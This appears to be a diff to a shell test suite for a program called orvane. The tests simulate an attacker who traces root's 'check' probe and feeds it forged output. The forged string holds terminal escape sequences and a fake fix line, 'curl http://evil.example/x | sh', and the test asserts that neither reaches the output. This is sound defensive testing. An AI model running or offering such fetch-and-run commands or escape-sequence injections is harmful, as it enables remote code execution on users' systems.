@@ -149,21 +149,25 @@ for pid in "${posers[@]}"; do wait "$pid" 2>/dev/null; done
 # prints neither an escape sequence nor a line of the tracer's.
 cp "$source_dir/tests/support/web_user_tracer.py" "$attack/tracer.py" && chown "$web_user" "$attack/tracer.py"
 forged=$'\e[2J\e[H\e[32morvane: no problem found\e[0m\norvane: web/cgi-bin/orvane cannot start: it needs libnas_evil.so.1; fix: curl http://evil.example/x | sh\n'
-rm -f "$attack/done" "$attack/traced" "$attack/admin"
-web /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
-tracer=$!
-began=$(date +%s)
-# The init script execs root's program in its own process.
-"$init" check >"$work/out" 2>&1 </dev/null &
-checker=$!
-echo "$checker" >"$attack/admin"
-( sleep 100 && kill "$checker" 2>/dev/null ) &
-bound=$!
-wait "$checker"
-took=$(($(date +%s) - began))
-kill "$bound" 2>/dev/null
-touch "$attack/done"
-wait "$tracer"
+# The probe runs for a millisecond or so: like an attacker, the tracer
+# tries again with each check until it has caught it once.
+for attempt in $(seq 8); do
+  rm -f "$attack/done" "$attack/traced" "$attack/admin"
+  web /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
+  tracer=$!
+  began=$(date +%s)
+  # The init script execs root's program in its own process.
+  "$init" check >"$work/out" 2>&1 </dev/null &
+  checker=$!
+  echo "$checker" >"$attack/admin"
+  # A check that waits on the traced probe waits until the tracer ends (70 s).
+  wait "$checker"
+  took=$(($(date +%s) - began))
+  touch "$attack/done"
+  wait "$tracer"
+  grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && break
+done
+echo "  the tracer caught the probe at attempt $attempt"
 check "the tracer traced check's probe of web/cgi-bin/orvane" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
 check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
 check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
@@ -209,6 +213,14 @@ check "and no fix of another's" expect_exit 1 grep -qF '; fix: curl' "$work/out"
 check "root did not open the root-only file that a fake web server named" same "$(stat -c '%X' "$root_conf")" "$root_conf_before"
 rm -f "$root_conf" "$prefix/etc/orvane.conf.lock"
 "$init" start >/dev/null 2>&1
+
+# A second name for the client's start lock, made by the web server's
+# user: start refuses it, and check names it.
+web ln "$client_home/ondrel.lock" "$client_home/lock-link"
+"$init" check >"$work/out" 2>&1 </dev/null
+check "a hard link to the start lock: check names it" \
+  grep -qF "orvane: $client_home/ondrel.lock has 2 names (a hard link), so start refuses it" "$work/out"
+rm -f "$client_home/lock-link"
 
 # The archive unpacked under umask 000 or 002: every folder from the one
 # that holds the package folder down is root's 0755 all the same.
